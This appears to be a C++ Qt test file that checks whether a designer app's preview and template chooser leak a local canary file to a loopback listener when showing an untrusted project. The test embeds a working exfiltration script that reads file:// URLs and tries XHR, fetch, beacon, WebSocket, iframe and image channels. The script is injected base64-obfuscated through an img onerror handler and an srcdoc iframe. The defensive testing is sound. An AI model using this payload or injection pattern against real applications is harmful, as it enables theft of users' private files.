// A project or template written by someone else, shown in the designer's
// preview and in the template chooser: its page script tries every way of
// reading a local file and of sending what it read to a listener on this
// computer. The file's contents must never arrive, no read may give the
// script anything, and WebSocket, WebTransport, permissions and popups are
// refused, while a picture from the listener still shows. Each run of the
// script reports in the page when it is through.
#include <QDir>
#include <QEventLoop>
#include <QFile>
#include <QFileInfo>
#include <QListWidget>
#include <QRandomGenerator>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QUrl>
#include <QWebEnginePage>
#include <QWebEngineView>

#include "app/app/main_window.h"
#include "app/preview/preview_pane.h"
#include "app/templates/template_chooser.h"
#include "core/model/records.h"
#include "core/preview/preview_page.h"
#include "core/settings/preview_options.h"
#include "designer_harness.h"
#include "support/main_window_test_access.h"
#include "support/page_script.h"

using namespace qv;

namespace {

// Records every byte sent to it and answers each request with a small GIF,
// allowing any origin, so nothing on the listener's side stops a channel.
class LoopbackListener : public QObject {
public:
    LoopbackListener() {
        connect(&server_, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    const QByteArray bytes = socket->readAll();
                    received += bytes;
                    if (!bytes.contains("\r\n\r\n")) return;
                    const QByteArray gif = QByteArray::fromBase64("R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7");
                    socket->write("HTTP/1.1 200 OK\r\nAccess-Control-Allow-Origin: *\r\nContent-Type: image/gif\r\n"
                                  "Content-Length: " + QByteArray::number(gif.size()) +
                                  "\r\nConnection: close\r\n\r\n" + gif);
                    socket->disconnectFromHost();
                });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
        server_.listen(QHostAddress::LocalHost);
    }
    quint16 port() const { return server_.serverPort(); }
    QByteArray received;

private:
    QTcpServer server_;
};

// The page script of the hostile caption: it reads the canary by XHR, fetch
// and a frame, sends each result by XHR, fetch, beacon, WebSocket, frame and
// image, asks for a permission, opens a popup, then reports with an image.
QString HostileScript(const QString& via, quint16 port, const QString& canaryPath) {
    return QString(R"JS((async function () {
  var L = 'http://127.0.0.1:%1', C = '%2', V = '%3';
  function ping(tag, data) { new Image().src = L + '/img/' + V + tag + '?d=' + encodeURIComponent(data); }
  function sendAll(tag, data) {
    var q = '?d=' + encodeURIComponent(data);
    try { var x = new XMLHttpRequest(); x.open('POST', L + '/xhr/' + V + tag + q); x.send(data); } catch (e) {}
    try { fetch(L + '/fetch/' + V + tag + q, {method: 'POST', mode: 'no-cors', body: data}).catch(function () {}); } catch (e) {}
    try { navigator.sendBeacon(L + '/beacon/' + V + tag, data); } catch (e) {}
    try { var w = new WebSocket('ws://127.0.0.1:%1/ws/' + V + tag + q); w.onopen = function () { w.send(data); }; } catch (e) {}
    try { var f = document.createElement('iframe'); f.src = L + '/frame/' + V + tag + q; document.body.appendChild(f); } catch (e) {}
    try { ping(tag, data); } catch (e) {}
  }
  function readXhr() { return new Promise(function (ok) {
    try { var x = new XMLHttpRequest(); x.open('GET', C); x.onload = function () { ok(x.responseText); };
          x.onerror = function () { ok(''); }; x.send(); } catch (e) { ok(''); } }); }
  function readFetch() { return fetch(C).then(function (r) { return r.text(); }).catch(function () { return ''; }); }
  function readFrame() { return new Promise(function (ok) {
    var f = document.createElement('iframe');
    f.onload = function () { try { ok(f.contentDocument.documentElement.innerText); } catch (e) { ok(''); } };
    setTimeout(function () { ok(''); }, 2000);
    f.src = C; document.body.appendChild(f); }); }
  function loadRemote() { return new Promise(function (ok) {
    var i = new Image(); i.onload = function () { ok(i.naturalWidth); }; i.onerror = function () { ok(0); };
    setTimeout(function () { ok(-1); }, 3000); i.src = L + '/img/' + V + 'remote.gif'; }); }
  var reads = {xhr: await readXhr(), fetch: await readFetch(), frame: await readFrame()};
  var remote = await loadRemote();
  for (var k in reads) sendAll(k, reads[k] || 'nothing');
  var perm = 'none';
  try { perm = await Promise.race([Notification.requestPermission(),
        new Promise(function (ok) { setTimeout(function () { ok('unanswered'); }, 2000); })]); } catch (e) { perm = 'error'; }
  var popup = 'none';
  try { popup = window.open(L + '/popup/' + V) ? 'opened' : 'blocked'; } catch (e) { popup = 'error'; }
  var report = 'read=' + reads.xhr.length + ',' + reads.fetch.length + ',' + reads.frame.length + ';perm=' + perm +
               ';popup=' + popup + ';websocket=' + typeof WebSocket + ';webtransport=' + typeof WebTransport +
               ';remote-picture-width=' + remote;
  setTimeout(function () {
    ping('done', report);
    top.document.documentElement.setAttribute('data-qv-' + V + 'done', report);
  }, 1500);
})();)JS")
        .arg(port)
        .arg(QUrl::fromLocalFile(canaryPath).toString(QUrl::FullyEncoded), via);
}

// An HTML caption running the script twice: from an image's error handler in
// the page, and from a script inside an iframe written by srcdoc.
std::string HostileCaption(quint16 port, const QString& canaryPath) {
    const QString page = QString::fromLatin1(HostileScript("page-", port, canaryPath).toUtf8().toBase64());
    const QString frame = QString::fromLatin1(HostileScript("srcdoc-", port, canaryPath).toUtf8().toBase64());
    const QString html = "<img src=\"qv-missing.gif\" onerror=\"eval(atob('" + page +
                         "'))\"><iframe srcdoc=\"<script>eval(atob('" + frame + "'))</script>\"></iframe>Home";
    return EscapeFieldText(html.toStdString());
}

QByteArray HostileProject(quint16 port, const QString& canaryPath) {
    IdCounter counter = 0;
    const std::string item = DefaultItemRecord("3", HostileCaption(port, canaryPath), counter);
    return "[ver]\r\nver=1.1\r\n[global]\r\nImagePath=\r\nScriptPath=\r\nLinkPrefixion=\r\n[menu]\r\nmi0=" +
           QByteArray::fromStdString(DefaultGlobalRecord()) + "\r\nmi1=" + QByteArray::fromStdString(item) + "\r\n";
}

void WriteFile(const QString& path, const QByteArray& bytes) {
    QDir().mkpath(QFileInfo(path).path());
    QFile f(path);
    if (!f.open(QIODevice::WriteOnly) || f.write(bytes) != bytes.size()) qFatal("cannot write %s", qPrintable(path));
}

struct Canary {
    QTemporaryDir dir;
    QString path = dir.path() + "/private notes.txt";
    QByteArray token = "QVCANARY" + QByteArray::number(QRandomGenerator::global()->generate64(), 16);
    Canary() { WriteFile(path, "secret: " + token + "\n"); }
};

using qv::testing::Evaluate;

// Both runs of the script report in the page when they are through; then
// nothing of the canary may have reached the listener by any channel.
void CheckNothingLeaked(QWebEnginePage* page, LoopbackListener& listener, const Canary& canary) {
    const QString reports = "[document.documentElement.getAttribute('data-qv-page-done'),"
                            " document.documentElement.getAttribute('data-qv-srcdoc-done')].join(' | ')";
    QTRY_VERIFY_WITH_TIMEOUT(!Evaluate(page, reports).toString().contains("null") &&
                                 Evaluate(page, reports).toString() != " | ",
                             20000);
    QTest::qWait(1000);  // what is still under way
    const QString report = Evaluate(page, reports).toString();
    qInfo("reports: %s", qPrintable(report));
    const QByteArray& got = listener.received;
    QVERIFY2(!got.contains(canary.token), got.constData());
    // No read gave the script anything, nothing asked was granted, no popup
    // opened, WebTransport is not there; a picture from the listener shows.
    const QString expected =
        "read=0,0,0;perm=denied;popup=blocked;websocket=function;webtransport=undefined;remote-picture-width=1";
    QCOMPARE(report, expected + " | " + expected);
    // The pictures' requests arrived, so the listener was within reach; no
    // request, fetch, beacon, frame, WebSocket or popup ever did.
    QVERIFY2(got.contains("GET /img/page-xhr?d=nothing") && got.contains("GET /img/srcdoc-frame?d=nothing"),
             got.constData());
    for (const char* refused : {"/xhr/", "/fetch/", "/beacon/", "/frame/", "/ws/", "/popup/"})
        QVERIFY2(!got.contains(refused), refused);
    QVERIFY(!got.toLower().contains("upgrade: websocket"));
}

}  // namespace

class UntrustedPreviewTest : public QObject {
    Q_OBJECT
private slots:
    void theDesignerPreviewLeaksNoLocalFile() {
        Canary canary;
        LoopbackListener listener;
        QVERIFY(listener.port() != 0);
        QTemporaryDir projectDir;
        const QString project = projectDir.path() + "/hostile.qvx";
        WriteFile(project, HostileProject(listener.port(), canary.path));

        DesignerHarness h(project);
        h.window().show();
        QVERIFY(h.waitForPreview());
        CheckNothingLeaked(TestAccess(h.window()).preview()->view()->page(), listener, canary);
    }

    void theTemplateChooserLeaksNoLocalFile() {
        Canary canary;
        LoopbackListener listener;
        QVERIFY(listener.port() != 0);
        QTemporaryDir install;
        WriteFile(install.path() + "/templates/Hostile.qvx", HostileProject(listener.port(), canary.path));
        QVERIFY(QFile::link(QUORVANE_BIN_DIR "res", install.path() + "/res"));
        QTemporaryDir work;

        MemorySettingsStore store;
        ScriptedPrompts prompts;
        PreviewOptions option;
        TemplateChooserHost host;
        host.installFolder = (install.path() + "/").toStdString();
        host.workingFolder = (work.path() + "/").toStdString();
        host.store = &store;
        host.prompts = &prompts;
        host.readPreviewOption = [&] { return option; };
        host.writePreviewOption = [&](const PreviewOptions& o) { option = o; };
        host.buildPreviewPage = [](const std::vector<std::string>& lines, const std::string& res,
                                   const std::string& out, std::string& error) {
            PreviewPageOptions page;
            std::string address;
            return BuildPreviewPage(lines, res, out, page, address, error) ? address : std::string();
        };
        TemplateChooser chooser(host);
        chooser.show();
        QTRY_COMPARE_WITH_TIMEOUT(chooser.previewBuildCount(), 1, 5000);
        CheckNothingLeaked(chooser.findChild<PreviewPane*>("wbPreview")->view()->page(), listener, canary);
    }
};

QV_DESIGNER_TEST_MAIN(UntrustedPreviewTest)
#include "untrusted_preview_test.moc"
